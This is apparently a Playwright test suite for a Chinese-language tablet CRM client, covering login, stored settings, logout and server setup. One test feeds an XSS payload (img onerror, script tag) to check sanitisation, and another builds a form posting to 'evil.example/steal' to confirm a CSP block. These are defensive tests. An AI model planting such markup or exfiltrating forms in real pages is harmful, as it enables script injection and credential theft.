import { test, expect, storedSettings, logIn, tap, DEMO } from "./fixtures.ts";
import { Footer } from "./pages.ts";

test("a fresh tablet asks for a login, logs in and stores the session", async ({ page, gotoApp, backoffice }) => {
  await gotoApp();
  await expect(page.getByText("未检索到软件版本，请进行登录！")).toBeVisible();
  const login = page.locator("#loginScreen");
  // Hidden first, then visible: the notice about the missing version comes up before the login
  // screen does.
  await expect(login).toBeHidden();
  await expect(login).toBeVisible();
  await expect(page.getByPlaceholder("登 录 名")).toBeVisible();

  const exchanges: string[] = [];
  page.on("request", (r) => {
    if (r.url().includes("/Pad/getdata.aspx")) exchanges.push(new URL(r.url()).searchParams.get("ac") ?? "");
  });
  // Set up before the login, because the home list is requested as part of what follows it.
  const home = page.waitForResponse((r) => r.url().includes("ac=list&fm=&") && r.status() === 200);
  await logIn(page);
  await expect(login).toBeHidden();
  const reply = await (await home).json();
  // A successful result may come as the number 0, the string "0" or an empty string.
  expect(reply.result === 0 || reply.result === "0" || reply.result === "").toBe(true);

  const s = await storedSettings(page);
  expect(s).toMatchObject({
    ferrosys_mark: "pad",
    softname: "1001_crm",
    ferrosystype: "crm",
    setup_serverurl: backoffice.url,
    entno: DEMO.entno,
    UserName: DEMO.account,
    customer_empname: DEMO.account,
  });
  expect(s.customer_empid).toMatch(/^\d+$/);
  // Searches the whole store as one string, so the password in plain text fails the test whatever
  // key it is under.
  expect(JSON.stringify(s)).not.toContain(DEMO.password);
  // Only the first three are compared, since the requests for the home screen follow in the same
  // log.
  expect(exchanges.slice(0, 3)).toEqual(["getsofttype", "GetRandom", "login"]);
  // The menu came back from the back office and was built.
  await expect(page.locator("#categoryMenu .category-divider").first()).toBeVisible();

  // After a reload the stored login is still there, the password only in the protected store.
  await page.reload();
  await expect(page.locator("html[data-ready='1']")).toBeAttached();
  // Only the names of the databases are read. This shows that the credential store exists, not
  // what it holds.
  const stores = await page.evaluate(async () => {
    const dbs = await indexedDB.databases();
    return dbs.map((d) => d.name);
  });
  expect(stores).toContain("ferrosys-credentials");
  await expect(page.locator("#loginScreen")).toBeHidden();
});

test("a wrong password shows the back office's message", async ({ page, gotoApp }) => {
  await gotoApp();
  await expect(page.locator("#loginScreen")).toBeVisible();
  await logIn(page, "not-the-password");
  await expect(page.getByText("用户名或密码错误")).toBeVisible();
  await expect(page.locator("#loginScreen")).toBeVisible();
  const s = await storedSettings(page);
  // A refused login leaves no user name behind, while the software name is stored all the same.
  expect(s.UserName).toBeUndefined();
  expect(s.softname).toBe("1001_crm");
});

test("empty fields are refused in their order", async ({ page, gotoApp }) => {
  await gotoApp();
  await expect(page.locator("#loginScreen")).toBeVisible();
  // With all fields empty the first complaint is about #entno. Once that is filled, the same key
  // press gets as far as the account field.
  await page.locator("#password").press("Enter");
  await expect(page.getByText("登录名必须填写.")).toBeVisible();
  await tap(page.getByRole("button", { name: "确定" }));
  await page.locator("#entno").fill("1001");
  await page.locator("#password").press("Enter");
  await expect(page.getByText("用户账号必须填写.")).toBeVisible();
});

test("the setup dialog shows and saves the server address", async ({ page, gotoApp, backoffice }) => {
  await gotoApp();
  await tap(page.locator("#btnLoginSetup"));
  const dialog = page.getByRole("dialog").filter({ hasText: "FerroIPAD导购系统设置" });
  await expect(dialog).toBeVisible();
  const field = page.locator("#setup_serverurl");
  await expect(field).toHaveValue(backoffice.url);
  await expect(page.getByLabel("启动时自动同步数据")).not.toBeChecked();
  const hostPort = backoffice.url.replace("http://", "");
  await field.fill(hostPort);
  await tap(page.getByLabel("启动时自动同步数据"));
  await expect(page.getByLabel("启动时自动同步数据")).toBeChecked();
  await tap(page.getByRole("button", { name: "保存" }));
  await expect(dialog).toBeHidden();
  const s = await storedSettings(page);
  expect(s.setup_serverurl).toBe(`http://${hostPort}`);
  expect(s.setup_isupdate).toBe("1");
});

test("server rich text is sanitised before it reaches the page", async ({ page, gotoApp }) => {
  await gotoApp();
  await page.evaluate(() => window.__ferropad!.app.notices.fxalert('<b>已保存</b><img src=x onerror="window.__hit=1"><script>window.__hit=2</script>'));
  await expect(page.locator(".fx-notice-body b")).toHaveText("已保存");
  // The bold tag survives and the other markup goes. Browsers do not run a script element inserted
  // as HTML, so the flag checked below could miss one; the markup check finds it.
  expect(await page.locator(".fx-notice-body").innerHTML()).not.toMatch(/onerror|script/);
  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
});

test("a second tab gets a clear message instead of a broken database", async ({ page, gotoApp, context, backoffice }) => {
  await gotoApp();
  await expect(page.locator("#loginScreen")).toBeVisible();
  await logIn(page);
  await expect(page.locator("#loginScreen")).toBeHidden();

  const second = await context.newPage();
  // Listening starts before the page is opened, as the dialog may come up while it loads. With a
  // listener attached Playwright leaves the dialog to it, so it must be dismissed here or the page
  // would stay blocked.
  const message = new Promise<string>((resolve) => second.once("dialog", (d) => (resolve(d.message()), void d.dismiss())));
  await second.goto(`${backoffice.url}/`);
  expect(await message).toBe("本应用已在另一个窗口中打开，请关闭其他窗口后重试。");
});

test("the password does not stay in the login form: after a logout one tap logs nobody in", async ({ page, gotoApp }) => {
  await gotoApp();
  await expect(page.locator("#loginScreen")).toBeVisible();
  await logIn(page);
  await expect(page.locator("#loginScreen")).toBeHidden();
  await expect(page.locator("#password")).toHaveValue("");

  await new Footer(page).logOut();
  await expect(page.locator("#entno")).toHaveValue(DEMO.entno);
  await expect(page.locator("#isname")).toHaveValue(DEMO.account);
  await expect(page.locator("#password")).toHaveValue("");
  const logins: string[] = [];
  page.on("request", (r) => (r.url().includes("ac=login") ? logins.push(r.url()) : undefined));
  await tap(page.locator("#btnLogin"));
  await expect(page.getByText("用户密码必须填写.")).toBeVisible();
  expect(logins).toEqual([]);
});

test("the shipped client has no source maps and its pages post forms only to their own origin", async ({ page, gotoApp, backoffice }) => {
  await gotoApp();
  const scripts = await page.locator("script[src]").evaluateAll((els) => els.map((e) => (e as HTMLScriptElement).src));
  expect(scripts.length).toBeGreaterThan(0);
  for (const src of scripts) {
    // This fetch runs in Node, not in the page. It works because the src property gives the
    // absolute address.
    expect(await (await fetch(src)).text()).not.toContain("sourceMappingURL");
    expect((await fetch(`${src}.map`)).ok).toBe(false);
  }
  // A form that got into the page anyway cannot send what is typed into it to another host.
  await page.route(/evil\.example/, (r) => r.abort());
  // The promise resolves only through a policy violation, so a form that was let through could not
  // pass as blocked. The route above aborts the request in that case.
  const blocked = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        // Attached before the submit, or the event could be missed.
        document.addEventListener("securitypolicyviolation", (e) => resolve(e.violatedDirective));
        const f = document.createElement("form");
        f.action = "http://evil.example/steal";
        f.method = "post";
        document.body.append(f);
        f.submit();
      }),
  );
  expect(blocked).toBe("form-action");
  expect(page.url().startsWith(backoffice.url)).toBe(true);
});

test("the login screen opens the set-up, and a login the server cannot answer offers it again", async ({ page, gotoApp, backoffice }) => {
  await gotoApp();
  const login = page.locator("#loginScreen");
  await expect(login).toBeVisible();
  const address = page.locator("#setup_serverurl");
  await tap(login.getByRole("button", { name: "设置" }));
  await address.fill("localhost:1");
  await tap(page.locator("#btnSetupSave"));
  await expect(address).toBeHidden();
  await expect(login).toBeVisible();
  await logIn(page);
  const unreachable = page.locator("dialog.fx-modal");
  await expect(unreachable).toContainText("无法连接服务器");
  await tap(unreachable.getByRole("button", { name: "打开设置" }));
  await address.fill(backoffice.url);
  await tap(page.locator("#btnSetupSave"));
  await expect(login).toBeVisible();
  await tap(page.locator("#btnLogin"));
  await expect(login).toBeHidden();
  expect((await storedSettings(page)).UserName).toBe(DEMO.account);
});
